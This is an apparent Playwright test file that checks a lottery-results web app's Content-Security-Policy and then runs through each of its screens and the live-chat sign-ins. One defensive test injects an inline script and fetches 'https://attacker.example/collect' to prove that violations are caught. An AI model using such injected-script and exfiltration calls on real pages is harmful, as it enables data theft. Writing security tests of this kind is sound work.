import type { Page } from "@playwright/test";
import { chooseAccount, expect, messageInput, messageRows, test } from "./support/chatRoom.ts";
import { watchPageFaults } from "./support/pageFaults.ts";

const text = (...codePoints: number[]) => String.fromCodePoint(...codePoints);
const weeklyLabel = `2D ${text(0x1010, 0x1005, 0x103a, 0x1015, 0x1010, 0x103a, 0x1005, 0x102c)}`;

const back = (page: Page) => page.getByRole("button", { name: "Back" }).click();
const heading = (page: Page, name: string) =>
  expect(page.getByRole("heading", { name, exact: true })).toBeVisible();

async function visit(page: Page, control: string, title: string, shown: () => Promise<void>) {
  await page.getByRole("button", { name: control, exact: true }).click();
  await heading(page, title);
  await shown();
  await back(page);
  await expect(page.getByText(/^Updated:/)).toBeVisible();
}

async function fromMenu(page: Page, entry: string, shown: () => Promise<void>) {
  await page.getByRole("button", { name: "More options" }).click();
  await page.getByRole("menuitem", { name: entry }).click();
  await heading(page, entry);
  await shown();
  await back(page);
  await expect(page.getByText(/^Updated:/)).toBeVisible();
}

test.describe("the page's security policy", () => {
  test("comes with the page, and blocks what it does not name", async ({ page }) => {
    const faults = await watchPageFaults(page);
    const response = await page.goto("/");
    await expect(page.getByText(/^Updated:/)).toBeVisible();
    const header = response?.headers()["content-security-policy"] ?? "";
    const meta = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute("content");
    expect(meta).toBe(header);
    // Scripts of the app itself, the page's hashed script that starts the splash's requests and
    // adds the stylesheet (it ran: no violation is reported), and the scanner's WebAssembly; no
    // inline handler.
    expect(header).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/=]+' 'wasm-unsafe-eval';/);
    expect(response?.headers()["x-content-type-options"]).toBe("nosniff");

    // Proof that the watch would see a violation: an injected inline script and a foreign fetch.
    await page.evaluate(() => {
      const script = document.createElement("script");
      script.textContent = "document.title = 'injected'";
      document.body.append(script);
      return fetch("https://attacker.example/collect").catch(() => undefined);
    });
    await expect
      .poll(() => faults.violations)
      .toEqual(
        expect.arrayContaining([
          "script-src-elem inline",
          "connect-src https://attacker.example/collect",
        ]),
      );
    expect(await page.title()).not.toBe("injected");
  });

  test("lets every screen run with the local cloud, sign-in and ads", async ({
    page,
    otherPhone,
  }) => {
    test.setTimeout(90_000);
    const faults = await watchPageFaults(page);
    const otherFaults = await watchPageFaults(otherPhone);
    await page.goto("/");
    await expect(page.getByText(/^Updated:/)).toBeVisible();
    // The local banner of the home screen.
    await expect(page.getByText("360 × 50", { exact: true })).toBeVisible();

    await visit(page, "2D", "2D History", () =>
      expect(page.getByRole("article").first()).toBeVisible(),
    );
    await visit(page, "3D", "3D History", () =>
      expect(page.getByRole("region").first()).toBeVisible(),
    );
    await visit(page, "Thai Lottery", "Thai Lottery", () =>
      expect(page.getByRole("combobox", { name: "Draw" })).toBeVisible(),
    );
    await fromMenu(page, "SET Holidays", () =>
      expect(page.getByRole("region").first()).toBeVisible(),
    );
    await fromMenu(page, "Privacy Policy", () =>
      expect(
        page.frameLocator('iframe[title="Privacy Policy"]').getByText("Korvessa Privacy Policy"),
      ).toBeVisible(),
    );
    await visit(page, "Tips", "Tips", async () => {
      await page.getByRole("button", { name: weeklyLabel, exact: true }).click();
      const image = page.getByRole("img", { name: weeklyLabel });
      await expect
        .poll(() => image.evaluate((element: HTMLImageElement) => element.naturalWidth))
        .toBeGreaterThan(0);
      await back(page);
      await page.getByRole("button", { name: "VIP Card", exact: true }).click();
      await heading(page, "VIP Card");
      await back(page);
    });

    // The chat through the local WebSocket, signed in with each local provider.
    await page.getByRole("button", { name: "Live Chat", exact: true }).click();
    await heading(page, "Live Chat");
    await messageInput(page).fill("Under the policy");
    await page.getByRole("button", { name: "Send" }).click();
    await page.getByRole("button", { name: "Sign In with Google" }).click();
    await chooseAccount(page, "Aung Aung");
    await expect(page.getByRole("button", { name: "Account" })).toBeVisible();
    await page.getByRole("button", { name: "Send" }).click();
    await expect(messageRows(page).last()).toHaveText("Under the policy");

    await otherPhone.goto("/");
    await otherPhone.getByRole("button", { name: "Live Chat", exact: true }).click();
    await messageInput(otherPhone).fill("From Facebook");
    await otherPhone.getByRole("button", { name: "Send" }).click();
    await otherPhone.getByRole("button", { name: "Sign In with Facebook" }).click();
    await chooseAccount(otherPhone, "Hnin Wai");
    await expect(messageRows(page).last()).toContainText("From Facebook");

    for (const seen of [faults, otherFaults]) {
      expect(seen).toEqual({ errors: [], consoleErrors: [], violations: [] });
    }
  });
});
